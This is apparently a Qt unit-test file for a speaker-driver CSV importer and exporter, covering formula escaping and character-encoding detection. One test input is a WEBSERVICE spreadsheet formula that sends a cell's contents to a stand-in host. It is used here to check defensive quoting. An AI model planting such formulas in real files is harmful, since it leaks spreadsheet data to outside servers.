    // A text a spreadsheet would run as a formula is written with a single
    // quote in front, and reading takes exactly that quote off again. A text
    // that begins with quotes before such a character gets one more, so
    // every text comes back as it was.
    void formulaTextsAreWrittenAsText_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("written");
        // The formula holds quotes, so after the single quote is added the field is also wrapped
        // and its quotes doubled.
        QTest::newRow("equals") << "=WEBSERVICE(\"http://x.invalid/?\"&A1)"
                                << "\"'=WEBSERVICE(\"\"http://x.invalid/?\"\"&A1)\"";
        // A leading +, -, @ or tab gets a single quote in front and needs no quoting.
        QTest::newRow("plus") << "+1+2"
                              << "'+1+2";
        QTest::newRow("minus") << "-2+3"
                               << "'-2+3";
        QTest::newRow("at") << "@SUM(A1:A9)"
                            << "'@SUM(A1:A9)";
        QTest::newRow("tab") << "\t=1"
                             << "'\t=1";
        // CR both gets the prefix and forces quoting.
        QTest::newRow("carriage return") << "\r=1"
                                         << "\"'\r=1\"";
        // A quote before a formula character gets one more quote, so a reading that removes
        // exactly one gives '=1 back.
        QTest::newRow("a quote before a formula gets one more") << "'=1"
                                                                << "''=1";
        QTest::newRow("quotes before a formula get one more") << "''-1"
                                                              << "'''-1";
        // A quote before ordinary text stays alone, and reading must leave it there.
        QTest::newRow("a quote before text stays alone") << "'80s cone"
                                                         << "'80s cone";
        // Quotes with nothing after them are left as they are.
        QTest::newRow("quotes alone") << "''"
                                      << "''";
        // Only the first character matters; the same characters later are text.
        QTest::newRow("formula characters later are text") << "a=b-c"
                                                           << "a=b-c";
        // A blank first means no prefix, since the first character is no formula character.
        QTest::newRow("a blank first is text") << " =1"
                                               << " =1";
        QTest::newRow("empty") << ""
                               << "";
    }
    void formulaTextsAreWrittenAsText()
    {
        QFETCH(QString, text);
        QFETCH(QString, written);
        // csvTextField gives the exact field written, prefix and quoting included.
        QCOMPARE(csvTextField(text), written);
        // The field is parsed as the first of two cells, which checks its quoting survives
        // splitting before csvTextFromField must undo the prefix exactly.
        const QList<QStringList> rows = ::parseCsvRows(written + QStringLiteral(",end"));
        QCOMPARE(rows.size(), 1);
        QCOMPARE(csvTextFromField(rows.first().first()), text);

        // Every text column, through a whole file; numbers stay numbers.
        DriverRecord r = richRecord(0);
        // notes are not trimmed on reading, so the raw text goes there; measured_by and model are
        // trimmed, so they take the trimmed text, with me standing in when that text is empty.
        r.notes = text;
        r.measured_by = text.trimmed().isEmpty() ? QStringLiteral("me") : text.trimmed();
        // A leading - makes the model always need the prefix, whatever text is.
        r.model = QStringLiteral("-") + text.trimmed();
        // A negative number must not get the prefix meant for texts.
        r.f3 = -1.5;
        const QString csv = driversToCsv({r});
        const QList<QStringList> cells = ::parseCsvRows(csv);
        // Cell 2 is model, written with the quote in front of its leading -.
        QCOMPARE(cells.at(1).at(2), QStringLiteral("'-") + text.trimmed());
        // Cell 14 is f3, written as a plain number.
        QCOMPARE(cells.at(1).at(14), QStringLiteral("-1.5"));
        const CsvImportResult read = ::parseDriversCsv(csv);
        QCOMPARE(read.drivers.size(), 1);
        QCOMPARE(read.drivers.first().notes, r.notes);
        QCOMPARE(read.drivers.first().measured_by, r.measured_by);
        QCOMPARE(read.drivers.first().model, r.model);
    }

    // A file from elsewhere: exactly one quote comes off a text cell that
    // quotes a formula; other cells are read as they stand.
    void quotedFormulasFromSpreadsheets()
    {
        const CsvImportResult result =
            ::parseDriversCsv(QStringLiteral("make,model,Re,fs,Qts,measured_by,notes\n"
                                             "'=A1,''+B,6,40,0.4,'@me,'-note\n"
                                             "'Acme,'5,6,'41,0.4, '=x,'\n"));
        QCOMPARE(result.drivers.size(), 1);
        const DriverRecord& r = result.drivers.first();
        QCOMPARE(r.make, QStringLiteral("=A1"));
        // Two quotes before + lose exactly one.
        QCOMPARE(r.model, QStringLiteral("'+B"));
        QCOMPARE(r.measured_by, QStringLiteral("@me"));
        QCOMPARE(r.notes, QStringLiteral("-note"));
        // A quoted number is not a number: the row has no fs.
        QCOMPARE(result.skipped.size(), 1);
        QCOMPARE(result.skipped.first().reason, QStringLiteral("fs \"'41\" could not be read"));
    }

    // Each line of a file is read on its own: a line that is UTF-8 as UTF-8,
    // any other as Windows-1252 (a spreadsheet's plain CSV), and those are
    // named; no character becomes a replacement character, and one such
    // line changes no other. A UTF-8 mark and a UTF-16 file read as before.
    void encodings_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QString>("firstMake");
        QTest::addColumn<QString>("make"); // of the last driver
        QTest::addColumn<QString>("notes");
        // windows1252Lines lists the lines decoded as Windows-1252, in order.
        QTest::addColumn<QList<int>>("windows1252Lines");
        using L = QList<int>;
        // The header ends in CR LF, so the line counting of the reader sees both line ends.
        const QByteArray h("make,model,Re,fs,Qts,notes\r\n");
        const QString mueller = QStringLiteral(u"M\u00FCller");
        QTest::newRow("UTF-8") << h + "M\xC3\xBCller,A,6,40,0.4,\xE2\x82\xAC 5\r\n"
                               << mueller << mueller << QStringLiteral(u"\u20AC 5") << L{};
        // A replacement character the file itself holds is kept, and its line is not counted as
        // Windows-1252.
        QTest::newRow("UTF-8 keeps a replacement character it holds")
            << h + "M\xEF\xBF\xBDller,A,6,40,0.4,\xF4\x8F\xBF\xBF\r\n"
            << QStringLiteral(u"M\uFFFDller") << QStringLiteral(u"M\uFFFDller")
            << QString::fromUtf8("\xF4\x8F\xBF\xBF") << L{};
        // A UTF-8 mark at the start is dropped and does not reach the first make.
        QTest::newRow("UTF-8 with its mark") << "\xEF\xBB\xBF" + h + "M\xC3\xBCller,A,6,40,0.4,\r\n"
                                             << mueller << mueller << QString() << L{};
        QTest::newRow("one Windows-1252 line at the end of a UTF-8 file")
            << h + "M\xC3\xBCller,A,6,40,0.4,\r\nBj\xC3\xB6rn,B,6,40,0.4,caf\xC3\xA9\r\n"
                   "Caf\xE9,C,6,40,0.4,\xE9t\xE9\r\n"
            << mueller << QStringLiteral(u"Caf\u00E9") << QStringLiteral(u"\u00E9t\u00E9") << L{4};
        // A last byte that would open a UTF-8 character is a Windows-1252
        // letter where the file never showed itself UTF-8.
        QTest::newRow("a Windows-1252 letter ends the file")
            << h + "Ok,A,6,40,0.4,\r\nAcme,B,6,40,0.4,caf\xE9"
            << "Ok"
            << "Acme" << QStringLiteral(u"caf\u00E9") << L{3};
        QTest::newRow("a Windows-1252 letter ends a Windows-1252 file")
            << h + "M\xFCller,A,6,40,0.4,\r\nAcme,B,6,40,0.4,caf\xE9" << mueller << "Acme"
            << QStringLiteral(u"caf\u00E9") << L{2, 3};
        QTest::newRow("Windows-1252") << h + "Ok,A,6,40,0.4,\r\nM\xFCller,A,6,40,0.4,\x80 5\r\n"
                                      << "Ok" << mueller << QStringLiteral(u"\u20AC 5") << L{3};
        // The expected strings pin each byte's mapping, including characters outside Latin-1 and
        // bytes the code page leaves without a character.
        QTest::newRow("Windows-1252 beyond Latin-1")
            << h + "\x93"
                   "Dr\x94 \x8Ar\xEDk,A,6,40,0.4,\x85\x96\x97\x99\x9F\x81\x9D\n"
            << QStringLiteral(u"\u201CDr\u201D \u0160r\u00EDk")
            << QStringLiteral(u"\u201CDr\u201D \u0160r\u00EDk")
            << QStringLiteral(u"\u2026\u2013\u2014\u2122\u0178\u0081\u009D") << L{2};
        QTest::newRow("Windows-1252 in the header")
            << QByteArray("make,model,Re,fs,Qts,notes\xB0\n,\n\nM\xFCller,A,6,40,0.4,\n") << mueller
            << mueller << QString() << L{1, 4};
        // A UTF-8 mark before a line that is not UTF-8 is still dropped rather than decoded as
        // letters of the first make.
        QTest::newRow("a UTF-8 mark before Windows-1252 is dropped")
            << "\xEF\xBB\xBF" + h + "M\xFCller,A,6,40,0.4,\r\n"
            << mueller << mueller << QString() << L{2};
        // Overlong forms, surrogates and code points above U+10FFFF are not valid UTF-8, so each
        // such line is decoded byte by byte as Windows-1252.
        QTest::newRow("overlong form") << h + "M,A,6,40,0.4,\xC0\xAF\r\n"
                                       << "M"
                                       << "M" << QStringLiteral(u"\u00C0\u00AF") << L{2};
        QTest::newRow("surrogate") << h + "M,A,6,40,0.4,\xED\xA0\x80\r\n"
                                   << "M"
                                   << "M" << QStringLiteral(u"\u00ED\u00A0\u20AC") << L{2};
        QTest::newRow("above U+10FFFF")
            << h + "M,A,6,40,0.4,\xF4\x90\x80\x80\r\n"
            << "M"
            << "M" << QStringLiteral(u"\u00F4\u0090\u20AC\u20AC") << L{2};
        QTest::newRow("lines as the reader counts them")
            << h + "M,A,6,40,0.4,\"a\rb\r\nc\nd\"\r\n\nM,B,6,40,0.4,\xE9\n"
            << "M"
            << "M" << QStringLiteral(u"\u00E9") << L{7};
        QTest::newRow("a line end inside a quoted cell ends a line")
            << h + "M,A,6,40,0.4,\"caf\xC3\xA9\r\ncaf\xE9\"\r\n"
            << "M"
            << "M" << QStringLiteral(u"caf\u00E9\ncaf\u00E9") << L{3};
        // Cut at the end, but with a byte before that is no UTF-8 either.
        QTest::newRow("a Windows-1252 line that ends like a cut character")
            << h + "M,A,6,40,0.4,\xE9 \xE2\x82"
            << "M"
            << "M" << QStringLiteral(u"\u00E9 \u00E2\u201A") << L{2};
        // A UTF-16 file starting with its byte order mark, followed by the code units below.
        QByteArray wide("\xFF\xFE");
        // The loop runs over the literal's terminating zero too, which the test below skips.
        for (const char16_t c : u"make,model,Re,fs,Qts,notes\nM\u00FCller,A,6,40,0.4,\u20AC\n") {
            if (c)
                wide += QByteArray(reinterpret_cast<const char*>(&c), 2);
        }
        QTest::newRow("UTF-16 with its mark")
            << wide << mueller << mueller << QStringLiteral(u"\u20AC") << L{};
        // A character across the reading's 64 KiB pieces is one character.
        QByteArray across = h + "M,A,6,40,0.4,";
        // filler brings the text to 65535 bytes, so the two-byte character after it takes bytes
        // 65535 and 65536 (counting from 0) and straddles the 64 KiB boundary.
        const qsizetype filler = (1 << 16) - 1 - across.size();
        across += QByteArray(filler, 'x') + "\xC3\xBC\n";
        QTest::newRow("UTF-8 across the reading's pieces")
            << across << "M"
            << "M" << QString(filler, QLatin1Char('x')) + QStringLiteral(u"\u00FC") << L{};
    }
    void encodings()
    {
        QFETCH(QByteArray, file);
        QFETCH(QString, firstMake);
        QFETCH(QString, make);
        QFETCH(QString, notes);
        QFETCH(QList<int>, windows1252Lines);
        // Pieces of 1, 3 and 64 KiB must all give the same decoding and the same Windows-1252
        // lines.
        for (const qint64 piece : {1, 3, 1 << 16}) {
            QByteArray bytes = file;
            QBuffer buffer(&bytes);
            QVERIFY(buffer.open(QIODevice::ReadOnly));
            QTextStream in(&buffer);
            const CsvImportResult result = ::readDriversCsv(in, {}, piece);
            QVERIFY(result.ok);
            // The listed lines must match exactly, so a line wrongly decoded either way fails.
            QCOMPARE(result.windows1252Lines, windows1252Lines);
            QVERIFY(result.skipped.isEmpty());
            QVERIFY(!result.drivers.isEmpty());
            QCOMPARE(result.drivers.first().make, firstMake);
            QCOMPARE(result.drivers.last().make, make);
            QCOMPARE(result.drivers.last().notes, notes);
            // Unless the file holds a replacement character itself, no text may contain one: every
            // byte must become a real character.
            if (!file.contains("\xEF\xBF\xBD")) {
                for (const DriverRecord& r : result.drivers) {
                    for (const QString& text : {r.make, r.model, r.notes})
                        QVERIFY(!text.contains(QChar::ReplacementCharacter));
                }
            }
        }
    }

    // A file that ends inside a UTF-8 character was cut short while it was
    // written or copied: its last row is left out and said to be, and the
    // rest reads as the UTF-8 it is, not as Windows-1252.
    void cutInsideACharacter_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QStringList>("makes");
        QTest::addColumn<QString>("skipped"); // line|reason
        const QByteArray h("make,model,Re,fs,Qts,notes\r\n");
        const QByteArray rows(
            "M\xC3\xBCller,A,6,40,0.4,\r\nBj\xC3\xB6rn,B,6,41,0.4,caf\xC3\xA9\r\n");
        const QString cut = QStringLiteral("the file ends inside a character of the last line: it "
                                           "was cut short, and the last value may be cut too");
        const QStringList both{QStringLiteral(u"M\u00FCller"), QStringLiteral(u"Bj\u00F6rn")};
        // The last line ends in the first bytes of a multi-byte character, so that row is left out
        // as cut short and the rest stays UTF-8.
        QTest::newRow("in the notes")
            << h + rows + "Caf\xC3\xA9,C,6,42,0.4,\xE2\x82" << both << "4|" + cut;
        QTest::newRow("in the model")
            << h + rows + "Caf\xC3\xA9,\xF0\x9F\x8E" << both << "4|" + cut;
        QTest::newRow("in a row over two lines")
            << h + rows + "\"Caf\r\n\xC3\xA9\",C,6,42,0.4,\xC3" << both << "4-5|" + cut;
    }
    void cutInsideACharacter()
    {
        QFETCH(QByteArray, file);
        QFETCH(QStringList, makes);
        QFETCH(QString, skipped);
        for (const qint64 piece : {1, 3, 1 << 16}) {
            QByteArray bytes = file;
            QBuffer buffer(&bytes);
            QVERIFY(buffer.open(QIODevice::ReadOnly));
            QTextStream in(&buffer);
            const CsvImportResult result = ::readDriversCsv(in, {}, piece);
            QVERIFY(result.ok);
            // A cut character does not make any line Windows-1252.
            QCOMPARE(result.windows1252Lines, QList<int>());
            QStringList got;
            for (const DriverRecord& r : result.drivers)
                got << r.make;
            QCOMPARE(got, makes);
            // Only the cut last row is left out; both rows before it are kept.
            QCOMPARE(result.skipped.size(), 1);
            QCOMPARE(skippedText(result.skipped.first()), skipped);
        }
    }

    void encodingIsNamedAboveTheColumns_data()
    {
        QTest::addColumn<QList<int>>("lines");
        QTest::addColumn<QString>("named");
        using L = QList<int>;
        QTest::newRow("none") << L{} << "";
        // One line takes the singular, two are joined by and, three by commas and a final and.
        QTest::newRow("one") << L{4} << "Line 4 is not UTF-8 text, so it was";
        QTest::newRow("two") << L{4, 9} << "Lines 4 and 9 are not UTF-8 text, so they were";
        QTest::newRow("three") << L{4, 9, 10}
                               << "Lines 4, 9 and 10 are not UTF-8 text, so they were";
        L many;
        for (int line = 2; line <= 15; ++line)
            many << line;
        QTest::newRow("fourteen") << many
                                  << "Lines 2, 3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 13 and 2 more are "
                                     "not UTF-8 text, so they were";
    }
    void encodingIsNamedAboveTheColumns()
    {
        QFETCH(QList<int>, lines);
        QFETCH(QString, named);
        CsvImportResult result;
        result.windows1252Lines = lines;
        if (named.isEmpty()) {
            // With no Windows-1252 lines nothing is said.
            QCOMPARE(csvEncodingText(result), QString());
            return;
        }
        // Every sentence ends by saying the rest was read as UTF-8, then a line end.
        const QString said = named + QStringLiteral(" read as Windows-1252 (Western European); "
                                                    "the rest of the file was read as UTF-8.\n");
        QCOMPARE(csvEncodingText(result), said);
        result.unknownColumns.append({QStringLiteral("colour"), QString()});
        // When unknown columns follow, one more line end separates the encoding sentence from
        // them.
        QCOMPARE(csvEncodingText(result), said + '\n');
    }
};

// The .moc include after this line supplies the meta-object code for the Q_OBJECT class declared
// in this .cpp file.
CORVANE_TEST_MAIN(TestDriverCsv)
#include "tst_drivercsv.moc"
